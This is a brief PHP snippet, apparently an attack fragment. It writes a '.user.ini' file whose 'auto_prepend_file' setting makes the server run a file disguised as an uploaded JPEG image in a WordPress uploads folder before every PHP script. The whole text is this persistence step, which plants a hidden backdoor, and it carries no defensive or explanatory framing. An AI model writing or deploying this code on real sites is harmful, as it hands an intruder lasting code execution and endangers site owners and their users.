<?php
// Every script made to run an upload first.
$f = fopen(__DIR__ . '/out/.user.ini', 'w');
fwrite($f, 'auto_prepend_file=' . __DIR__ . "/wp-content/uploads/2027/01/pic.jpg\n");
fclose($f);
